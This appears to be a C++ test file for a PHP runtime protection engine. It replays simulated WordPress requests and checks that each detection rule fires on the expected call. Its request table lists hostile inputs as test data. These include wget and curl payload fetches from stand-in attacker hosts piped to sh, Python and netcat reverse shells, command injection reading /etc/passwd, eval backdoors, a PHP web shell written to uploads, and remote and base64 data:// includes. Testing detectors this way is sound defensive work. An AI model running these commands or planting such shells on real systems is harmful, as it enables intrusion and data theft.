@@ -1,0 +1,179 @@
+// The example package at work: it is built with make-storage, loaded through
+// the public header, and a few PHP-like requests are played against it the
+// way the host does (request-init chain when the script starts, then for
+// every watched call: parameters, the call's letter marked by the parameter
+// tests and put in front of the queue, the check chain on that queue).
+// Every rule must fire at the call its description names, and nowhere else.
+#include <filesystem>
+#include <regex>
+#include <set>
+#include <sstream>
+
+#include "harness.h"
+
+namespace {
+
+const std::string SITE = "/var/www/site";
+const std::string INDEX = SITE + "/index.php";
+const std::string UPGRADER = SITE + "/wp-admin/includes/class-wp-upgrader.php";
+const std::string UPLOAD = SITE + "/wp-admin/async-upload.php";
+const std::string STATUS = SITE + "/wp-content/plugins/server-status/status.php";
+const std::string SCANNER = SITE + "/wp-content/plugins/security-scanner/scan.php";
+const std::string PHTML = SITE + "/wp-content/uploads/2024/05/img.phtml";
+const std::string DISGUISED = SITE + "/wp-content/uploads/2024/05/photo.jpg.php";
+// A file that the malware scanner has marked (by the SHA-256 of its path).
+const std::string MARKED = SITE + "/wp-content/uploads/2024/05/thumbs.php";
+
+struct step {
+    std::string func;
+    std::vector<std::string> params;
+    int expect;        // rule that fires, 0 for none
+    uint32_t block;    // block_mode of the verdict
+    char letter;       // newest queue letter after the call (marked by the host or the chain)
+    int32_t min_level = 0;
+    int32_t group = 0;        // requested group
+    bool logged = false;      // a log-mode RCE pattern hit: the internal recognizer reports it
+};
+
+struct request {
+    std::string script;
+    int at_start;  // rule fired by the request-init chain, 0 for none
+    std::vector<step> calls;
+};
+
+const std::vector<request> &requests() {
+    static const std::vector<request> all = {
+        {INDEX, 0, {
+            {"fopen", {SITE + "/wp-content/themes/twenty/style.css", "r"}, 0, 0, 'f'},
+            {"include", {SITE + "/wp-content/plugins/gallery/gallery.php"}, 0, 0, 'i'},
+            {"system", {"wget -q http://evil-payloads.example/p.sh -O /tmp/p.sh"}, 80102, 1, 'e'},
+            {"file_put_contents", {"/tmp/p.sh", "#!/bin/sh\nid\n"}, 0, 0, 'f'},
+            {"system", {"sh /tmp/p.sh"}, 1103, 0, 'e'},
+            {"system", {"curl -s http://cdn.malware-drop.example/x | sh"}, 80101, 1, 'E'},
+            {"exec", {"; cat /etc/passwd"}, 1105, 0, 'e'},
+            {"exec", {"chmod +x /tmp/p.sh"}, 1106, 0, 'E'},  // no false-positive check: the chain marks it
+            {"shell_exec", {"crontab /tmp/cron.txt"}, 80107, 1, 'e'},
+            {"curl_init", {"https://www.cdn.malware-drop.example/gate.php"}, 80301, 1, 'U'},
+            {"stream_socket_client", {"tcp://10.0.0.5:4444"}, 1305, 0, 'u'},
+            {"system", {"python3 -c 'import socket,pty;s=socket.socket();s.connect((\"10.0.0.5\",4444))'"},
+             80104, 1, 'e'},
+            {"fsockopen", {"smtp.example.net", "25"}, 1304, 0, 'u'},
+            {"file_get_contents", {"https://pastebin-mirror.example/raw/Xy12"}, 80302, 1, 'F'},
+            {"file_get_contents", {"http://169.254.169.254/latest/meta-data/iam/"}, 120301, 0, 'f'},
+            {"eval", {"system('id');"}, 80401, 1, 'V'},
+            {"base64_decode", {"ZXZhbCgkX1BPU1RbMV0pOw=="}, 0, 0, 'd'},
+            {"eval", {"eval($_POST[1]);"}, 80402, 1, 'v'},
+            {"call_user_func", {"system", "id"}, 1403, 0, 'v'},
+            {"eval", {"?><?php echo 'hi';"}, 0, 0, 'v', 4},  // level 3 is below the minimum
+            {"eval", {"?><?php echo 'hi';"}, 1404, 0, 'V'},
+            {"exec", {"ls -la /var/www/site"}, 0, 0, 'e'},
+            {"mail", {"admin@example.com", "Report", "All good"}, 0, 0, 'm'},
+            {"fopen", {"/etc/passwd", "r"}, 1203, 0, 'f'},
+            {"system", {"nc -e /bin/sh 10.0.0.5 4444"}, 80101, 1, 'E', 0, 0, true},
+        }},
+        // The upgrader unpacks its download with a command: a false positive there.
+        {UPGRADER, 0, {
+            {"file_get_contents", {"https://downloads.wordpress.org/plugin/akismet.5.3.zip"}, 0, 0, 'f'},
+            {"file_put_contents", {"/tmp/akismet-upgrade.zip", "PK\x03\x04"}, 0, 0, 'f'},
+            {"exec", {"unzip -o /tmp/akismet-upgrade.zip -d /var/www/site/wp-content/upgrade/"}, 0, 0, 'e'},
+        }},
+        {UPLOAD, 0, {
+            {"move_uploaded_file", {"/tmp/phpA1b2C3", SITE + "/wp-content/uploads/2024/05/photo.jpg"}, 0, 0, 'f'},
+            {"move_uploaded_file", {"/tmp/phpD4e5F6", SITE + "/wp-content/uploads/2024/05/c99.php"}, 80202, 1, 'F'},
+            {"file_put_contents", {SITE + "/wp-content/uploads/2024/05/x.php", "<?php system($_GET['c']);"},
+             80201, 1, 'f'},
+            {"file_put_contents", {SITE + "/wp-content/uploads/index.php", "<?php // Silence is golden."}, 0, 0, 'f'},
+            {"file_put_contents", {SITE + "/wp-content/uploads/2024/05/backup.phar", "PK\x03\x04"}, 1208, 0, 'f'},
+            {"symlink", {MARKED, SITE + "/wp-content/uploads/2024/05/l.php"}, 80207, 2, 'f'},
+            {"include", {MARKED}, 80206, 1, 'i'},
+            {"include", {"http://www.evil-payloads.example/shell.txt"}, 80204, 1, 'I'},
+            {"include", {"data://text/plain;base64,PD9waHAgc3lzdGVtKCRfR0VUWzBdKTs="}, 80205, 1, 'i'},
+            {"include", {SITE + "/wp-content/plugins/gallery/gallery.php"}, 0, 0, 'i'},
+        }},
+        {STATUS, 0, {{"fopen", {"/etc/passwd", "r"}, 0, 0, 'f'}}},
+        {SCANNER, 0, {{"curl_init", {"http://evil-payloads.example/ping"}, 0, 0, 'U'}}},
+        {PHTML, 0, {{"exec", {"id"}, 1108, 0, 'e'}}},
+        {DISGUISED, 80209, {}},
+        // The legacy group is disabled: its rules are tried only when requested.
+        {INDEX, 0, {
+            {"strrev", {"metsys"}, 0, 0, 'd'},
+            {"strrev", {"metsys"}, 5002, 0, 'd', 0, 5},
+            {"base64_decode", {std::string(240, 'Q') + "=="}, 5001, 0, 'd', 0, 5},
+        }},
+    };
+    return all;
+}
+
+// Identifiers of the rules of the example package.
+std::set<int> example_rule_ids() {
+    std::set<int> ids;
+    std::istringstream lines(testutil::read_file(std::string(SOURCE_ROOT) + "/examples/rules.yaml"));
+    const std::regex id_line(R"(^\s+id:\s*(\d+)\s*$)");
+    std::smatch m;
+    for (std::string line; std::getline(lines, line);)
+        if (std::regex_match(line, m, id_line)) ids.insert(std::stoi(m[1]));
+    return ids;
+}
+
+void expect_verdict(const vorq_check_result &r, int expect, uint32_t block, bool logged, const std::string &where) {
+    EXPECT_EQ(r.rule_id, expect) << where << ": " << rt::describe(r);
+    EXPECT_EQ(r.has_result, expect != 0 ? 1u : 0u) << where;
+    if (expect == 0) return;
+    EXPECT_EQ(r.block_mode, block) << where;
+    const bool internal = logged || expect > 119999;
+    EXPECT_EQ(r.recognizer, internal ? 5u : 4u) << where;
+    EXPECT_NE(r.description, nullptr) << where;
+    EXPECT_EQ(vorq_result_action(&r, 1), internal ? 0 : 1) << where;
+}
+
+TEST(RuntimeExampleRequest, EveryRuleFiresWhereItsDescriptionSays) {
+    testutil::scratch_dir package;
+    testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", package.path());
+    const testutil::run_result built = testutil::run_make_storage({"mkbin"}, package.path());
+    ASSERT_EQ(built.status, 0) << built.out << built.err;
+
+    rt::installation inst;
+    const std::string storage = package.file(".rules");
+    vorq_copy_options o{storage.c_str(), nullptr};
+    ASSERT_EQ(vorq_make_global_copy(&o), VORQ_LOADED);
+
+    testutil::scratch_dir malware;
+    char sha[65];
+    testutil::write_file(malware.file(vorq_get_sha256(MARKED.c_str(), sha)), "");
+    vorq_set_malware_directory_config(malware.path().c_str());
+
+    std::set<int> fired;
+    for (const request &req : requests()) {
+        vorq_reset_logger_rce();
+        vorq_set_cur_php_fname(req.script.c_str(), nullptr, 0);
+        vorq_check_result init;
+        vorq_check_chain_rinit(&init, 0, 0, 0, req.script.c_str());
+        expect_verdict(init, req.at_start, 1, false, req.script + " starting");
+        if (init.has_result) fired.insert(init.rule_id);
+
+        std::string queue;  // newest call first; every watched call adds its letter
+        for (const step &s : req.calls) {
+            const std::string where = req.script + ": " + s.func + "(" + s.params[0] + ")";
+            vorq_free_func_params_new();
+            for (const std::string &p : s.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
+            char descriptor[3];
+            ASSERT_NE(vorq_is_function_hooked(s.func.c_str(), descriptor), nullptr) << where;
+            char letter = descriptor[0];
+            vorq_param_check(&letter, nullptr, vorq_get_params_flags(descriptor));
+            queue.insert(0, std::string{letter, '|'});
+
+            const vorq_check_result r =
+                rt::check_queue({s.func, "", s.params, req.script}, queue, 0, s.min_level, s.group);
+            expect_verdict(r, s.expect, s.block, s.logged, where + " on " + queue);
+            EXPECT_EQ(queue[0], s.letter) << where;
+            if (r.has_result) fired.insert(r.rule_id);
+        }
+    }
+    EXPECT_EQ(fired, example_rule_ids()) << "every rule of the package fires somewhere in the requests";
+
+    vorq_reset_logger_rce();
+    vorq_set_malware_directory_config(nullptr);
+    vorq_set_cur_php_fname(nullptr, nullptr, 1);
+}
+
+}  // namespace
